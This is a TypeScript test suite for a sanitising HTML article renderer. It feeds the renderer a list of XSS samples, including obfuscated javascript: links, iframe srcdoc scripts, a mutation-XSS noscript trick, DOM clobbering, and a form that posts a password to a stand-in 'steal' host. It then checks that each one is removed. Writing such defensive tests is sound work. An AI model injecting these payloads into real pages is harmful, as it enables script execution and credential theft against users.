/*
 * Runs HTML strings through the sanitising renderer and inspects the DOM that comes out. One
 * helper renders into a detached element and waits for the job to finish; another walks the result
 * and lists whatever falls outside an allowlist, so an empty list means a pass. The hostile
 * samples feed both helpers, while the later cases check kept markup, how blocks are grouped into
 * steps, and link taps through the mounted component. URL checks use the same predicates as the
 * component folder, so a change to the accepted schemes moves these expectations too.
 */
import { fireEvent, render, waitFor } from '@testing-library/react';
import { describe, expect, it, vi } from 'vitest';
import { HtmlView } from './html_view';
import { renderSanitizedHtml, stepsOf } from './html_sanitizer';
import { isImageUrl, isLinkUrl } from './url_schemes';

/**
 * Waits on the job's `done` promise, because rendering goes in by steps and the target may still
 * be incomplete when the call returns. The target is never attached to the page.
 */
async function rendered(html: string): Promise<HTMLElement> {
  const target = document.createElement('div');
  await renderSanitizedHtml(target, html).done;
  return target;
}

/** Anything in the result that could run, load a frame, or reach outside the article. */
function hazards(root: HTMLElement): string[] {
  // Collects readable labels rather than a boolean, so a failing comparison with `[]` shows which
  // tag or attribute got through.
  const found: string[] = [];
  for (const el of Array.from(root.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase();
    // The anchors matter: without them `script` would match through its `p`. A tag missing from
    // this list is reported even if harmless, so allowing a new one in the renderer means adding
    // it here.
    if (!/^(p|br|hr|h[1-6]|div|span|section|article|blockquote|pre|code|ul|ol|li|dl|dt|dd|strong|b|em|i|u|s|strike|del|ins|sub|sup|small|mark|a|img|figure|figcaption|table|caption|colgroup|col|thead|tbody|tfoot|tr|th|td)$/.test(tag)) found.push(`<${tag}>`);
    for (const attr of Array.from(el.attributes)) {
      // A handler such as `onclick` is also absent from the allowlist below, so it is reported
      // twice.
      if (attr.name.startsWith('on')) found.push(`${tag}[${attr.name}]`);
      // `data-refused-href` may be present with any value; unlike `href` and `src`, its address is
      // not checked here.
      if (!['href', 'src', 'alt', 'title', 'colspan', 'rowspan', 'style', 'loading', 'decoding', 'data-refused-href'].includes(attr.name)) found.push(`${tag}[${attr.name}]`);
      // A relative address counts as a hazard, since `isLinkUrl` parses without a base and returns
      // false for it.
      if (attr.name === 'href' && !isLinkUrl(attr.value)) found.push(`href=${attr.value}`);
      if (attr.name === 'src' && !isImageUrl(attr.value)) found.push(`src=${attr.value}`);
      // Matches anywhere in the declaration text, so `line-height` or `border-width` would be
      // reported as well.
      if (attr.name === 'style' && /position|url\(|width|height|margin|transform|z-index|display/i.test(attr.value)) found.push(`style=${attr.value}`);
    }
  }
  return found;
}

/**
 * Each pair is a name, which fills `%s` in the test title, and the markup placed between two
 * ordinary paragraphs.
 */
const HOSTILE: [string, string][] = [
  ['a script tag', '<script>window.__pwned = 1</script>'],
  ['an event attribute on an image', '<img src="https://img.example.com/a.png" onerror="window.__pwned = 1" onload="window.__pwned = 1">'],
  ['an event attribute on text', '<p onclick="window.__pwned = 1" onmouseover="window.__pwned = 1">点我</p>'],
  ['a javascript: link', '<a href="javascript:window.__pwned = 1">链接</a>'],
  ['a javascript: link hidden by case, entities and blanks', '<a href=" JaVa&#x09;ScRiPt:window.__pwned=1">链接</a>'],
  ['an iframe', '<iframe src="https://evil.example.com/"></iframe><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
  ['frames, objects and embeds', '<object data="https://evil.example.com/x.swf"></object><embed src="https://evil.example.com/x.swf"><frameset><frame src="x"></frameset>'],
  ['a form', '<form action="https://evil.example.com/steal"><input name="password"><button formaction="javascript:1">提交</button></form>'],
  ['SVG with a script', '<svg onload="window.__pwned=1"><script>window.__pwned=1</script><a xlink:href="javascript:1"><text>x</text></a></svg>'],
  ['MathML with a link', '<math><mi xlink:href="javascript:window.__pwned=1">x</mi></math>'],
  ['a style sheet', '<style>body { display: none } * { position: fixed }</style>'],
  ['a style that covers the screen', '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 9999; color: red">盖住</div>'],
  ['a style with a url', '<p style="background: url(javascript:alert(1)); background-image: url(https://t.example.com/track.gif)">背景</p>'],
  ['a meta refresh and a base', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="https://evil.example.com/">'],
  ['a data: page as an image', '<img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">'],
  ['an image set and a file: image', '<img srcset="https://evil.example.com/1.png 1x" src="file:///etc/passwd">'],
  ['a link that targets the app view', '<a href="https://example.com/" target="_self" ping="https://t.example.com/">外链</a>'],
  ['mutation-XSS through noscript', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></p></noscript>'],
  ['clobbering names and ids', '<img name="cookie" id="location" src="https://img.example.com/a.png"><form id="x"><input name="attributes"></form>'],
  ['a template with a script', '<template><script>window.__pwned = 1</script></template>'],
];

describe('the article renderer', () => {
  it.each(HOSTILE)('takes out %s and keeps the text around it', async (_name, hostile) => {
    // The paragraph after the sample shows that unclosed or unusual markup does not swallow the
    // content that follows it.
    const root = await rendered(`<p>前文</p>${hostile}<p>后文</p>`);
    expect(hazards(root)).toEqual([]);
    expect(root.textContent).toContain('前文');
    expect(root.textContent).toContain('后文');
    // A refused link keeps its address as inert text, for the tap's error.
    for (const link of Array.from(root.querySelectorAll('[data-refused-href]'))) link.removeAttribute('data-refused-href');
    // Runs after the refused addresses are removed, since those may still hold `javascript:` as
    // plain text.
    expect(root.innerHTML).not.toMatch(/__pwned|javascript:/i);
  });

  it('keeps ordinary markup, tables and allowed links; images lazy, refused links remember their address', async () => {
    const root = await rendered(
      '<h2>标题</h2><p style="text-align: center; text-indent: 2em; color: rgb(255, 0, 0)"><strong>加粗</strong><em>斜体</em></p>' +
        '<ul><li>一</li></ul><ol><li>二</li></ol><table><thead><tr><th>项目</th></tr></thead><tbody><tr><td colspan="2">内容</td></tr></tbody></table>' +
        '<a href="https://www.caac.gov.cn/">民航局</a><a href="mailto:aq@airport.cn">邮件</a><a href="tel:010-12345678">电话</a>' +
        '<a href="/relative/page">相对</a><a href="file:///sdcard/a.pdf">文件</a>' +
        '<img src="https://img.example.com/a.png" alt="图"><img src="data:image/png;base64,iVBORw0KGgo=">',
    );
    expect(root.querySelector('h2')?.textContent).toBe('标题');
    // The source lists alignment, indent, then colour; the expected string starts with colour, so
    // this pins the output order as well as the values.
    expect(root.querySelector('p')?.getAttribute('style')).toBe('color: rgb(255, 0, 0); text-align: center; text-indent: 2em');
    expect(root.querySelector('td')?.getAttribute('colspan')).toBe('2');
    expect(Array.from(root.querySelectorAll('a[href]')).map((a) => a.getAttribute('href'))).toEqual(['https://www.caac.gov.cn/', 'mailto:aq@airport.cn', 'tel:010-12345678']);
    // Refused links stay as `a` elements without `href`, their address kept exactly as written.
    expect(Array.from(root.querySelectorAll('a[data-refused-href]')).map((a) => a.getAttribute('data-refused-href'))).toEqual(['/relative/page', 'file:///sdcard/a.pdf']);
    const images = Array.from(root.querySelectorAll('img'));
    // The second image has no `alt` in the source, and null shows that none is made up for it.
    expect(images.map((img) => [img.getAttribute('loading'), img.getAttribute('alt')])).toEqual([
      ['lazy', '图'],
      ['lazy', null],
    ]);
  });

  it('puts a long article in step by step, in order, yielding between steps', async () => {
    const paragraphs = Array.from({ length: 300 }, (_, i) => `<p>第${i}段${'安全'.repeat(200)}</p>`).join('');
    const target = document.createElement('div');
    // Stays -1 if the callback never fires, which fails the check for more than 0.
    let firstSeen = -1;
    // A zero time slice makes the job yield as often as it can. The callback counts paragraphs
    // already in the target, so a count below 300 proves it ran before the article was complete.
    const job = renderSanitizedHtml(target, `<div class="wrapper">${paragraphs}</div>`, { sliceMs: 0, onFirstBlocks: () => (firstSeen = target.querySelectorAll('p').length) });
    await job.done;
    expect(firstSeen).toBeGreaterThan(0);
    expect(firstSeen).toBeLessThan(300);
    expect(Array.from(target.querySelectorAll('p'), (p) => p.textContent)).toEqual(Array.from({ length: 300 }, (_, i) => `第${i}段${'安全'.repeat(200)}`));
    // The blocks go in as a few groups of blocks, each group one bare div.
    expect(target.childElementCount).toBeLessThan(300);
    // `:scope > p` needs paragraphs directly inside each group, so the source's wrapper div may
    // not remain between them.
    expect(Array.from(target.children).every((group) => group.tagName === 'DIV' && group.querySelector(':scope > p') !== null)).toBe(true);
  });

  // Takes the first child node, not element, so bare text such as `文字` becomes a text node.
  const block = (html: string): Node => new DOMParser().parseFromString(html, 'text/html').body.firstChild!;
  // Enough text to fill a step by itself, the first or a later one.
  const long = '安'.repeat(1600);
  // Each row gives a name, the blocks and the expected step sizes. With eight 300-character
  // paragraphs, `[2, 4, 2]` means the first step closes at 600 characters and the next at 1200. A
  // full step still takes in blocks that may not start a new one, hence `[2, 1]` when a heading
  // follows.
  it.each<[string, string[], number[]]>([
    ['a full step ends before the next paragraph', [`<p>${long}</p>`, '<p>二</p>', '<p>三</p>'], [1, 2]],
    ['never before a heading: its top margin would no longer meet the block above', [`<p>${long}</p>`, '<h2>标题</h2>', '<p>二</p>'], [2, 1]],
    ['never inside a run of text and inline markup', [`<p>${long}</p>`, '文字', '<strong>粗</strong>', '<br>', '<ul><li>一</li></ul>'], [4, 1]],
    ['before lists, quotes, tables, figures and wrappers', [`<p>${long}</p>`, '<table><tbody><tr><td>x</td></tr></tbody></table>', `<div>${long}</div>`, '<figure></figure>', `<blockquote>${long}</blockquote>`, '<ol><li>一</li></ol>'], [1, 2, 2, 1]],
    ['at twelve blocks even when short', Array.from({ length: 13 }, (_, i) => `<p>${i}</p>`), [12, 1]],
    ['the first step about a screen of text, the next ones more', Array.from({ length: 8 }, () => `<p>${'安'.repeat(300)}</p>`), [2, 4, 2]],
    ['an article that never offers a start stays one group', [`<p>${long}</p>`, '<h3>一</h3>', '<hr>', '<h3>二</h3>'], [4]],
  ])('groups the blocks: %s', (_name, blocks, sizes) => {
    expect(Array.from(stepsOf(blocks.map(block)), (step) => step.length)).toEqual(sizes);
  });

  it('sends a tapped link to the callback and never lets the view navigate', async () => {
    const onLinkTap = vi.fn();
    const { container } = render(
      <HtmlView html={'<p><a href="https://www.caac.gov.cn/"><img src="https://img.example.com/a.png">图片链接</a><a href="javascript:alert(1)">坏链接</a></p>'} onLinkTap={onLinkTap} fontSize={16} linkColor="#2196f3" />,
    );
    // The links are drawn by an effect's job, so they may not exist yet when `render` returns.
    await waitFor(() => expect(container.querySelectorAll('a')).toHaveLength(2));
    const [good, bad] = Array.from(container.querySelectorAll('a'));
    // Built by hand so `defaultPrevented` can be read afterwards. It must bubble to reach React's
    // handler and be cancelable for `preventDefault` to take effect.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    // Tapping the image inside the link exercises the `closest('a')` lookup.
    good.querySelector('img')!.dispatchEvent(click);
    expect(click.defaultPrevented).toBe(true);
    fireEvent.click(bad);
    // The second address comes from the refused-address attribute, as that link has no `href`.
    expect(onLinkTap.mock.calls).toEqual([['https://www.caac.gov.cn/'], ['javascript:alert(1)']]);
  });
});
